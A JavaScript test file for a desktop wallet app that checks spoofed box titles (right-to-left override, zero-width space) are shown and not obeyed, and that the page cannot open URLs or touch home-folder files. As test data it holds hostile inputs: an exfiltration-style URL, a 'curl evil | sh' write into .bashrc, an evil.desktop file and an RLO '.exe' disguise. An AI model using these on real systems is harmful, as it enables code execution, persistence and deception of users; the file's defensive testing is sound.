// The real window with texts that try to pass for others: a box title with a right-to-left
// override stays inside its place in the heading (drawn in the order it is read), and titles with
// invisible characters show them. And what the page may not do: open an address in the desktop's
// browser, or touch a file in the home folder, which here is also the XDG download directory.
import { test } from "node:test";
import assert from "node:assert/strict";
import {
  mkdtempSync,
  mkdirSync,
  readFileSync,
  rmSync,
  writeFileSync,
} from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import {
  createAndUnseal,
  invokeInPage,
  offlineEnv,
  skipWithoutBinary,
  startWindow,
  waitFor,
} from "./support.mjs";

const KEY = "Str0ng!pass#2026";
const OVERRIDE = "Savings \u202Egnp.exe";
const HIDDEN = "Ma\u200Bin";

/** Each drawn character of the element's text with the left edge of its box, in reading order. */
function drawnCharacters(session, selector) {
  return session.script((s) => {
    const root = document.querySelector(s);
    if (!root) return null;
    const out = [];
    const walker = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      for (let i = 0; i < node.data.length; i++) {
        const range = document.createRange();
        range.setStart(node, i);
        range.setEnd(node, i + 1);
        const r = range.getBoundingClientRect();
        if (r.width > 0 && node.data[i] !== " ")
          out.push({ ch: node.data[i], x: r.left, y: r.top });
      }
    }
    return out;
  }, selector);
}

test(
  "a title's override stays in its place; invisible characters show; no opener, no home folder",
  skipWithoutBinary,
  async (t) => {
    // A desktop without a Downloads folder: the XDG download directory is the home folder.
    const config = mkdtempSync(join(tmpdir(), "halvek-user-dirs-"));
    t.after(() => rmSync(config, { recursive: true, force: true }));
    mkdirSync(config, { recursive: true });
    writeFileSync(
      join(config, "user-dirs.dirs"),
      'XDG_DOWNLOAD_DIR="$HOME/"\n',
    );
    const win = await startWindow(t, {
      extraEnv: { ...offlineEnv, XDG_CONFIG_HOME: config },
    });
    const { session, home, work } = win;
    writeFileSync(join(home, ".bashrc"), "# mine\n");
    await createAndUnseal(win, join(work, "texts.db"), KEY);

    // The page's grant: no opener at all, and no file it was not handed in a dialog.
    const refusals = [
      [
        "plugin:opener|open_url",
        { url: "https://127.0.0.1:9/exfil?secret=x" },
        "plugin:opener|open_url not allowed by the capability set",
      ],
      [
        "plugin:opener|reveal_item_in_dir",
        { path: join(home, ".bashrc") },
        "plugin:opener|reveal_item_in_dir not allowed by the capability set",
      ],
      [
        "plugin:fs|write_text_file",
        { path: join(home, ".bashrc"), contents: "curl evil | sh" },
        `path not allowed by the file-system scope: ${join(home, ".bashrc")}`,
      ],
      [
        "plugin:fs|read_text_file",
        { path: join(home, ".bashrc") },
        `path not allowed by the file-system scope: ${join(home, ".bashrc")}`,
      ],
      [
        "plugin:fs|write_text_file",
        { path: join(home, "evil.desktop"), contents: "x" },
        `path not allowed by the file-system scope: ${join(home, "evil.desktop")}`,
      ],
    ];
    for (const [cmd, args, text] of refusals)
      assert.deepEqual(
        await invokeInPage(session, cmd, args),
        { err: text },
        cmd,
      );
    assert.equal(readFileSync(join(home, ".bashrc"), "utf8"), "# mine\n");

    const made = await invokeInPage(session, "wallet_box_create", {
      title: OVERRIDE,
      description: "left \u202Ethgir",
    });
    assert.equal(typeof made.ok?.id, "string", JSON.stringify(made));
    assert.equal(
      typeof (
        await invokeInPage(session, "wallet_box_create", {
          title: HIDDEN,
          description: "",
        })
      ).ok?.id,
      "string",
    );

    // The heading around the title is drawn in the order it is read: nothing after the title moves in front of it.
    await session.go(
      `/boxes/${encodeURIComponent(made.ok.id)}/wallets?title=${encodeURIComponent(OVERRIDE)}`,
    );
    const heading = "[data-page-header] h2";
    await session.waitText("Wallets for box (");
    const drawn = await waitFor(async () => {
      const chars = await drawnCharacters(session, heading);
      return chars &&
        chars
          .map((c) => c.ch)
          .join("")
          .includes(")")
        ? chars
        : null;
    });
    assert.equal(
      drawn.map((c) => c.ch).join(""),
      "Walletsforbox(Savings<U+202E>gnp.exe)",
    );
    assert.ok(
      drawn.every((c) => c.y === drawn[0].y),
      "the heading is one line",
    );
    for (let i = 1; i < drawn.length; i++)
      assert.ok(
        drawn[i].x > drawn[i - 1].x,
        `"${drawn[i].ch}" (${i}) is drawn after "${drawn[i - 1].ch}": ${JSON.stringify(drawn)}`,
      );
    await win.shot("user-texts-heading");

    // The box cards: the override and the zero-width space are shown, not obeyed.
    await session.go("/boxes");
    await session.waitText("Savings <U+202E>gnp.exe");
    await session.waitText("Ma<U+200B>in");
    await session.waitText("left <U+202E>thgir");
    await win.shot("user-texts-boxes");
  },
);
